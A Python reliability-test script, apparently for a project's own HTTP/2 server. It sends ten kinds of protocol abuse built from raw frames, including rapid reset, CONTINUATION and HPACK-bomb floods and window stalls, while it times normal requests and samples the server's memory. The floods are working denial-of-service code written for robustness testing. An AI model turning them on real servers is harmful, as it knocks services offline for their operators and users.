#!/usr/bin/python3
"""Hostile HTTP/2 clients against a running server in own-TLS mode.

Usage (Debian's Python, for python3-h2's HPACK encoder):

    /usr/bin/python3 reliability/h2_abuse.py --port 8443 [--pid PID] CASE [CASE ...]

CASE is one of: rapid-reset, settings-flood, ping-flood, window-update-flood,
priority-flood, zero-window, no-read, continuation-flood, oversized-headers, hpack-bomb,
or "all". Each case opens its own connection(s), sends the abuse raw, then
reads what the server sends back until it closes the connection (or
--timeout passes): the frames seen, the GOAWAY error code, and how the
connection ended (FIN, reset, still open). Meanwhile a probe thread makes
normal HTTP/2 requests for --probe-path on fresh connections, one after the
other, and counts them and their worst latency. With --pid (the process that
serves, i.e. the unprivileged copy when started as root) the peak RSS (VmHWM),
current RSS and open descriptors of the server are sampled as well. With
--for SECONDS a case is repeated on new connections for that long, so that
the normal requests are timed against a sustained attack.
"""

import argparse
import os
import re
import socket
import ssl
import struct
import sys
import threading
import time

import hpack

DATA, HEADERS, PRIORITY, RST_STREAM, SETTINGS, PUSH_PROMISE, PING, GOAWAY, WINDOW_UPDATE, CONTINUATION = range(10)
FRAME_NAMES = ["DATA", "HEADERS", "PRIORITY", "RST_STREAM", "SETTINGS", "PUSH_PROMISE", "PING", "GOAWAY",
               "WINDOW_UPDATE", "CONTINUATION"]
END_STREAM, ACK, END_HEADERS = 0x1, 0x1, 0x4
ERROR_NAMES = {0: "NO_ERROR", 1: "PROTOCOL_ERROR", 2: "INTERNAL_ERROR", 3: "FLOW_CONTROL_ERROR",
               4: "SETTINGS_TIMEOUT", 5: "STREAM_CLOSED", 6: "FRAME_SIZE_ERROR", 7: "REFUSED_STREAM", 8: "CANCEL",
               9: "COMPRESSION_ERROR", 10: "CONNECT_ERROR", 11: "ENHANCE_YOUR_CALM", 12: "INADEQUATE_SECURITY",
               13: "HTTP_1_1_REQUIRED"}
PREFACE = b"PRI * HTTP/2.0\r\n\r\nSM\r\n\r\n"


def frame(kind, flags, stream, payload=b""):
    return struct.pack(">I", len(payload))[1:] + bytes([kind, flags]) + struct.pack(">I", stream) + payload


def settings(**entries):
    ids = {"initial_window_size": 4, "max_frame_size": 5}
    return frame(SETTINGS, 0, 0, b"".join(struct.pack(">HI", ids[k], v) for k, v in entries.items()))


def request_block(encoder, authority, path="/", extra=()):
    return encoder.encode([(":method", "GET"), (":scheme", "https"), (":path", path), (":authority", authority)]
                          + list(extra))


def connect(host, port):
    context = ssl.create_default_context()
    context.check_hostname = False
    context.verify_mode = ssl.CERT_NONE
    context.set_alpn_protocols(["h2"])
    raw = socket.create_connection((host, port), timeout=10)
    tls = context.wrap_socket(raw, server_hostname="localhost")
    if tls.selected_alpn_protocol() != "h2":
        raise SystemExit("the server did not choose h2")
    return tls


class Outcome:
    def __init__(self):
        self.frames = {}
        self.goaway = None
        self.end = "open"
        self.sent = 0
        self.write_error = None
        self.closed_after = None

    def describe(self):
        frames = ", ".join(f"{FRAME_NAMES[k] if k < len(FRAME_NAMES) else k}x{n}" for k, n in sorted(self.frames.items()))
        goaway = ERROR_NAMES.get(self.goaway, self.goaway) if self.goaway is not None else "none"
        after = f" after {self.closed_after:.2f} s" if self.closed_after is not None else ""
        write = f"; the server stopped taking bytes ({self.write_error})" if self.write_error else ""
        return f"frames from server: {frames or 'none'}; GOAWAY: {goaway}; connection: {self.end}{after}{write}"


def read_frames(tls, outcome, timeout, started, stop_after_goaway=False):
    """Reads and parses the server's frames until it closes or `timeout` passes."""
    tls.settimeout(0.5)
    buffer = b""
    deadline = time.monotonic() + timeout
    while time.monotonic() < deadline:
        try:
            chunk = tls.recv(65536)
        except socket.timeout:
            continue
        except (ConnectionResetError, ssl.SSLError, OSError) as e:
            outcome.end = f"reset ({type(e).__name__})"
            break
        if not chunk:
            outcome.end = "closed (FIN)"
            break
        buffer += chunk
        while len(buffer) >= 9:
            length = int.from_bytes(buffer[:3], "big")
            if len(buffer) < 9 + length:
                break
            kind = buffer[3]
            payload = buffer[9:9 + length]
            outcome.frames[kind] = outcome.frames.get(kind, 0) + 1
            if kind == GOAWAY and length >= 8:
                outcome.goaway = struct.unpack(">I", payload[4:8])[0]
            buffer = buffer[9 + length:]
        if stop_after_goaway and outcome.goaway is not None:
            break
    if outcome.end != "open":
        outcome.closed_after = time.monotonic() - started


def send_all(tls, data, outcome):
    try:
        tls.sendall(data)
        outcome.sent += len(data)
        return True
    except (OSError, ssl.SSLError) as e:
        outcome.write_error = type(e).__name__
        return False


# ---- the cases: each returns an Outcome ----

def rapid_reset(args):
    tls = connect(args.host, args.port)
    started = time.monotonic()
    out = Outcome()
    encoder = hpack.Encoder()
    send_all(tls, PREFACE + settings() + frame(SETTINGS, ACK, 0), out)
    stream = 1
    for _ in range(args.count // 100):
        batch = b""
        for _ in range(100):
            batch += frame(HEADERS, END_HEADERS | END_STREAM, stream, request_block(encoder, "localhost", args.probe_path))
            batch += frame(RST_STREAM, 0, stream, struct.pack(">I", 8))
            stream += 2
        if not send_all(tls, batch, out):
            break
    read_frames(tls, out, args.timeout, started)
    return out


def flood(args, unit):
    """Sends `unit` again and again without reading a byte of the answers."""
    tls = connect(args.host, args.port)
    started = time.monotonic()
    out = Outcome()
    send_all(tls, PREFACE + settings() + frame(SETTINGS, ACK, 0), out)
    batch = unit * 1000
    for _ in range(max(1, args.count // 1000)):
        if not send_all(tls, batch, out):
            break
    read_frames(tls, out, args.timeout, started)
    return out


def settings_flood(args):
    return flood(args, frame(SETTINGS, 0, 0))


def ping_flood(args):
    return flood(args, frame(PING, 0, 0, b"12345678"))


def window_update_flood(args):
    # Increments of 0 on the connection: a protocol error at once; increments
    # of 1 on open streams would overflow: so empty ones on closed streams,
    # which a server is to ignore.
    return flood(args, frame(WINDOW_UPDATE, 0, 0, struct.pack(">I", 1)))


def priority_flood(args):
    return flood(args, frame(PRIORITY, 0, 3, struct.pack(">IB", 0, 15)))


def zero_window(args):
    """Opens requests but never lets a byte of the answers through."""
    tls = connect(args.host, args.port)
    started = time.monotonic()
    out = Outcome()
    encoder = hpack.Encoder()
    data = PREFACE + settings(initial_window_size=0) + frame(SETTINGS, ACK, 0)
    for i in range(10):
        data += frame(HEADERS, END_HEADERS | END_STREAM, 1 + 2 * i, request_block(encoder, "localhost", args.probe_path))
    send_all(tls, data, out)
    read_frames(tls, out, args.timeout, started)
    return out


def no_read(args):
    """Opens its windows wide for --big-path on 10 streams, then never reads
    a byte: the server's writes stall once the socket buffers are full."""
    tls = connect(args.host, args.port)
    started = time.monotonic()
    out = Outcome()
    encoder = hpack.Encoder()
    data = PREFACE + settings(initial_window_size=0x7fffffff) + frame(SETTINGS, ACK, 0)
    data += frame(WINDOW_UPDATE, 0, 0, struct.pack(">I", 0x7fffffff - 65535))
    for i in range(10):
        data += frame(HEADERS, END_HEADERS | END_STREAM, 1 + 2 * i, request_block(encoder, "localhost", args.big_path))
    send_all(tls, data, out)
    # Not reading: wait for the server to give up on us, seen as the
    # connection's end once we look.
    time.sleep(args.timeout)
    tls.setblocking(False)
    try:
        drained = 0
        while True:
            chunk = tls.recv(1 << 20)
            if not chunk:
                out.end = "closed (FIN)"
                break
            drained += len(chunk)
    except ssl.SSLWantReadError:
        out.end = f"still open after {args.timeout:.0f} s"
    except (OSError, ssl.SSLError) as e:
        out.end = f"reset ({type(e).__name__}) within {args.timeout:.0f} s"
    return out


def continuation_flood(args):
    """One header block that never ends: CONTINUATION frames of junk-free fields."""
    tls = connect(args.host, args.port)
    started = time.monotonic()
    out = Outcome()
    encoder = hpack.Encoder()
    send_all(tls, PREFACE + settings() + frame(SETTINGS, ACK, 0), out)
    send_all(tls, frame(HEADERS, END_STREAM, 1, request_block(encoder, "localhost", args.probe_path)), out)
    field = encoder.encode([("x-c", "c" * 100)])
    piece = frame(CONTINUATION, 0, 1, field * 10)
    for _ in range(args.count):
        if not send_all(tls, piece, out):
            break
    read_frames(tls, out, args.timeout, started)
    return out


def oversized_headers(args):
    """One header block far past SETTINGS_MAX_HEADER_LIST_SIZE, in full frames."""
    tls = connect(args.host, args.port)
    started = time.monotonic()
    out = Outcome()
    encoder = hpack.Encoder()
    fields = [("x-big-%d" % i, "v" * 8000) for i in range(400)]  # about 3 MiB
    block = encoder.encode([(":method", "GET"), (":scheme", "https"), (":path", args.probe_path),
                            (":authority", "localhost")] + fields, huffman=False)
    send_all(tls, PREFACE + settings() + frame(SETTINGS, ACK, 0), out)
    chunks = [block[i:i + 16384] for i in range(0, len(block), 16384)]
    data = frame(HEADERS, END_STREAM | (END_HEADERS if len(chunks) == 1 else 0), 1, chunks[0])
    for i, chunk in enumerate(chunks[1:], 1):
        data += frame(CONTINUATION, END_HEADERS if i == len(chunks) - 1 else 0, 1, chunk)
    send_all(tls, data, out)
    read_frames(tls, out, args.timeout, started)
    return out


def hpack_bomb(args):
    """A 4000-byte dynamic-table entry named hundreds of times per request,
    on many streams whose answers the closed window holds up."""
    tls = connect(args.host, args.port)
    started = time.monotonic()
    out = Outcome()
    data = PREFACE + settings(initial_window_size=0) + frame(SETTINGS, ACK, 0)
    value = "v" * 4000
    for i in range(100):
        block = bytearray(b"\x82\x87\x84\x01\x09localhost")
        start = 0
        if i == 0:
            block += b"\x40\x03x-b" + bytes([0x7f]) + encode_int(4000 - 127) + value.encode()
            start = 1
        block += b"\xbe" * (250 - start)
        data += frame(HEADERS, END_HEADERS | END_STREAM, 1 + 2 * i, bytes(block))
    send_all(tls, data, out)
    read_frames(tls, out, args.timeout, started)
    return out


def encode_int(value):
    out = bytearray()
    while value >= 128:
        out.append((value & 127) | 128)
        value >>= 7
    out.append(value)
    return bytes(out)


CASES = {
    "rapid-reset": rapid_reset,
    "settings-flood": settings_flood,
    "ping-flood": ping_flood,
    "window-update-flood": window_update_flood,
    "priority-flood": priority_flood,
    "zero-window": zero_window,
    "no-read": no_read,
    "continuation-flood": continuation_flood,
    "oversized-headers": oversized_headers,
    "hpack-bomb": hpack_bomb,
}


# ---- what runs alongside ----

def probe_once(args):
    """One normal GET on a fresh HTTP/2 connection; its status."""
    tls = connect(args.host, args.port)
    try:
        encoder, decoder = hpack.Encoder(), hpack.Decoder()
        tls.sendall(PREFACE + settings() + frame(HEADERS, END_HEADERS | END_STREAM, 1,
                                                  request_block(encoder, "localhost", args.probe_path)))
        buffer, status = b"", None
        tls.settimeout(10)
        while True:
            chunk = tls.recv(65536)
            if not chunk:
                return status
            buffer += chunk
            while len(buffer) >= 9:
                length = int.from_bytes(buffer[:3], "big")
                if len(buffer) < 9 + length:
                    break
                kind, flags, stream = buffer[3], buffer[4], int.from_bytes(buffer[5:9], "big") & 0x7fffffff
                payload = buffer[9:9 + length]
                buffer = buffer[9 + length:]
                if kind == SETTINGS and not flags & ACK:
                    tls.sendall(frame(SETTINGS, ACK, 0))
                if stream == 1 and kind == HEADERS:
                    status = int(dict(decoder.decode(payload)).get(":status", 0))
                if stream == 1 and kind in (HEADERS, DATA) and flags & END_STREAM:
                    return status
    finally:
        tls.close()


class Probe(threading.Thread):
    def __init__(self, args):
        super().__init__(daemon=True)
        self.args, self.stop, self.ok, self.failed, self.worst = args, threading.Event(), 0, 0, 0.0

    def run(self):
        while not self.stop.is_set():
            started = time.monotonic()
            try:
                status = probe_once(self.args)
            except OSError:
                status = None
            elapsed = time.monotonic() - started
            if status == 200:
                self.ok += 1
                self.worst = max(self.worst, elapsed)
            else:
                self.failed += 1
            time.sleep(0.05)


class Monitor(threading.Thread):
    def __init__(self, pid):
        super().__init__(daemon=True)
        self.pid, self.stop, self.max_fds, self.max_rss, self.hwm = pid, threading.Event(), 0, 0, 0

    def sample(self):
        try:
            with open(f"/proc/{self.pid}/status") as f:
                for line in f:
                    if line.startswith("VmHWM:"):
                        self.hwm = int(line.split()[1])
                    elif line.startswith("VmRSS:"):
                        self.max_rss = max(self.max_rss, int(line.split()[1]))
            self.max_fds = max(self.max_fds, len(os.listdir(f"/proc/{self.pid}/fd")))
        except OSError:
            pass

    def run(self):
        while not self.stop.is_set():
            self.sample()
            time.sleep(0.05)


def main():
    parser = argparse.ArgumentParser(description=__doc__, formatter_class=argparse.RawDescriptionHelpFormatter)
    parser.add_argument("--host", default="127.0.0.1")
    parser.add_argument("--port", type=int, required=True)
    parser.add_argument("--pid", type=int, help="the serving process, for RSS and descriptors")
    parser.add_argument("--probe-path", default="/")
    parser.add_argument("--big-path", default="/", help="a large resource, for no-read")
    parser.add_argument("--count", type=int, default=100000, help="frames (or batches) the flood sends")
    parser.add_argument("--timeout", type=float, default=90.0, help="seconds to wait for the server to close")
    parser.add_argument("--for", dest="duration", type=float, default=0.0,
                        help="repeat each case on new connections for this many seconds")
    parser.add_argument("cases", nargs="+", choices=list(CASES) + ["all"], metavar="CASE")
    args = parser.parse_args()
    names = list(CASES) if "all" in args.cases else args.cases
    failed = False
    for name in names:
        monitor = Monitor(args.pid) if args.pid else None
        if monitor:
            monitor.sample()
            before = (monitor.hwm, monitor.max_rss, monitor.max_fds)
            monitor.start()
        probe = Probe(args)
        probe.start()
        started = time.monotonic()
        results, runs = {}, 0
        while True:
            try:
                result = CASES[name](args).describe()
            except OSError as e:
                result = f"client error: {e!r}"
                failed = True
            runs += 1
            # The same ending seen again is counted once, timings aside.
            key = re.sub(r" after [0-9.]+ s", "", result)
            results[key] = results.get(key, 0) + 1
            if time.monotonic() - started >= args.duration:
                break
        if runs > 1:
            result = f"{runs} connections: " + " | ".join(f"{n}x {k}" for k, n in results.items())
        elapsed = time.monotonic() - started
        probe.stop.set()
        probe.join()
        line = f"{name}: {result}; took {elapsed:.2f} s; normal requests meanwhile: {probe.ok} served, " \
               f"{probe.failed} failed, worst {probe.worst * 1000:.0f} ms"
        if monitor:
            monitor.stop.set()
            monitor.join()
            monitor.sample()
            line += f"; server VmHWM {before[0]} -> {monitor.hwm} kB, VmRSS peak {monitor.max_rss} kB, " \
                    f"fds {before[2]} -> peak {monitor.max_fds}"
        print(line, flush=True)
    return 1 if failed else 0


if __name__ == "__main__":
    sys.exit(main())
